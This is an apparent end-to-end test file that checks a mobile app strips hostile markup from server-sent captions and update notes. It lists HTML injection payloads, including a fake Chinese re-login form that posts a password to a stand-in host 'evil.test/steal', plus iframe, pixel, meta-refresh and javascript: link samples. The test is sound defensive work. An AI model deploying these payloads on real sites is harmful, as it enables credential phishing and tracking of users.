import type { Locator, Page } from 'playwright-core'
import { afterAll, beforeAll, describe, expect, it } from 'vitest'
import { openPhone, type Phone } from './support/phone'
import { screenshot } from './support/screenshot'
import { signedInStore, startSignedIn } from './support/signedIn'

// HTML from the server (a work's caption, the update notes of the about screen and of the
// new-version dialog) drawn on the real screens: text markup only, links that leave the app.
const outside = 'https://outside.test/page'

/** what a server text may try, and what of it may be left on screen */
const hostile: [string, string][] = [
  ['<style>nav,[data-testid="nav-bar"]{display:none}body{background:red}</style>', 'style'],
  [
    '<form action="http://evil.test/steal"><input type="password" placeholder="登录已过期，请重新输入密码">' +
      '<button>重新登录</button></form>',
    'form, input, button',
  ],
  ['<img src="http://evil.test/pixel.gif">', 'img'],
  ['<p style="position:fixed;inset:0;background:red">盖住</p>', '[style]'],
  [
    '<a href="javascript:alert(1)">脚本</a><a href="/settings">相对</a>',
    'a[href]:not([href^="https:"]):not([href^="http:"])',
  ],
  ['<iframe src="http://evil.test/frame"></iframe>', 'iframe'],
  [
    '<video src="http://evil.test/v.mp4" autoplay></video><audio src="http://evil.test/a.mp3"></audio>',
    'video, audio',
  ],
  ['<svg><image href="http://evil.test/svg.png"/></svg>', 'svg, image'],
  ['<div class="van-overlay" id="app">类</div>', '[class], [id]'],
  [
    '<link rel="stylesheet" href="http://evil.test/x.css"><meta http-equiv="refresh" content="0;url=http://evil.test/">',
    'link, meta',
  ],
  ['<object data="http://evil.test/o"></object><embed src="http://evil.test/e">', 'object, embed'],
  ['<table background="http://evil.test/bg.png"><tr><td>表</td></tr></table>', 'table, [background]'],
]
const kept: [string, string][] = [
  ['<p>段落</p>', 'p'],
  ['一行<br>两行', 'br'],
  ['<strong>粗</strong><em>斜</em>', 'strong, em'],
  ['<ul><li>一</li></ul><ol><li>二</li></ol>', 'ul > li, ol > li'],
  [`<a href="${outside}">外部链接</a>`, `a[href="${outside}"]`],
]
const payload = [...hostile, ...kept].map(([html]) => html).join('')

async function expectOnlyTextMarkup(view: Locator): Promise<void> {
  await view.locator('a').first().waitFor()
  for (const [html, left] of hostile) expect(await view.locator(left).count(), html).toBe(0)
  for (const [html, shown] of kept) expect(await view.locator(shown).count(), html).toBeGreaterThan(0)
  expect(await view.textContent()).not.toContain('重新登录')
}

/** a tap on the link opens it outside the app, whose page stays as it was */
async function expectLinkOpensOutside(page: Page, view: Locator): Promise<void> {
  const app = page.url()
  const opened = page.context().waitForEvent('page')
  await view.getByText('外部链接').tap()
  expect((await opened).url()).toBe(outside)
  await (await opened).close()
  expect(page.url()).toBe(app)
  await view.waitFor()
}

describe('server HTML on the screens', () => {
  let phone: Phone
  let startCheck: Promise<unknown>
  const asked: string[] = []

  beforeAll(async () => {
    phone = await openPhone()
    const { context, page } = phone
    context.on('request', (request) => {
      if (new URL(request.url()).hostname === 'evil.test') asked.push(request.url())
    })
    await context.route('**://evil.test/**', (route) => route.fulfill({ status: 200, body: 'evil' }))
    await context.route(`${outside}*`, (route) =>
      route.fulfill({ contentType: 'text/html', body: 'outside' }),
    )
    // every work of every feed, and the version this build describes, carry the payload
    await page.route('**/ranks?*', async (route) => {
      const reply = await route.fetch()
      const body = (await reply.json()) as { data: { caption: string }[] }
      for (const work of body.data) work.caption = payload
      await route.fulfill({ response: reply, json: body })
    })
    await page.route('**/assets/version.json', async (route) => {
      const reply = await route.fetch()
      await route.fulfill({ response: reply, json: { ...(await reply.json()), updateLog: payload } })
    })
    startCheck = page.waitForResponse('**/app/latest*')
    await startSignedIn(page, (await signedInStore('tester')).files)
  })
  afterAll(() => phone?.close())

  it("draws a work's caption as text markup only", async () => {
    const { page } = phone
    await page.locator('[data-model="home"] [data-testid="image-cell"] img').first().waitFor()
    await page.locator('[data-model="home"] [data-testid="image-cell"]').first().tap()
    const caption = page.locator('[data-testid="pic-detail-page"]:visible [data-testid="detail-caption"]')
    await expectOnlyTextMarkup(caption)
    await caption.evaluate((element) => element.scrollIntoView())
    await screenshot(page, 'server-html-caption')
    await expectLinkOpensOutside(page, caption)
    await page.goBack()
    await caption.waitFor({ state: 'detached' })
  })

  it('draws the update notes of the about screen and of the new-version dialog as text markup only', async () => {
    const { page } = phone
    await page.getByTestId('nav-user').tap()
    await page.getByTestId('user-button-setting').tap()
    await page.getByText('关于', { exact: true }).tap()
    const log = page.getByTestId('about-log')
    await expectOnlyTextMarkup(log)
    await screenshot(page, 'server-html-about')
    await expectLinkOpensOutside(page, log)

    // past the check at start, the service answers an older version with its latest, which
    // carries the payload
    await startCheck
    await page.route('**/app/latest*', async (route) => {
      const address = new URL(route.request().url())
      address.searchParams.set('version', '0.0.1')
      const reply = await route.fetch({ url: address.toString() })
      const body = (await reply.json()) as { data: Record<string, unknown> }
      await route.fulfill({ response: reply, json: { ...body, data: { ...body.data, updateLog: payload } } })
    })
    await page.getByTestId('about-check').tap()
    const notes = page.getByTestId('new-version-dialog').getByTestId('update-log')
    await expectOnlyTextMarkup(notes)
    await screenshot(page, 'server-html-new-version')
    await expectLinkOpensOutside(page, notes)
    expect(asked).toEqual([])
  })
})
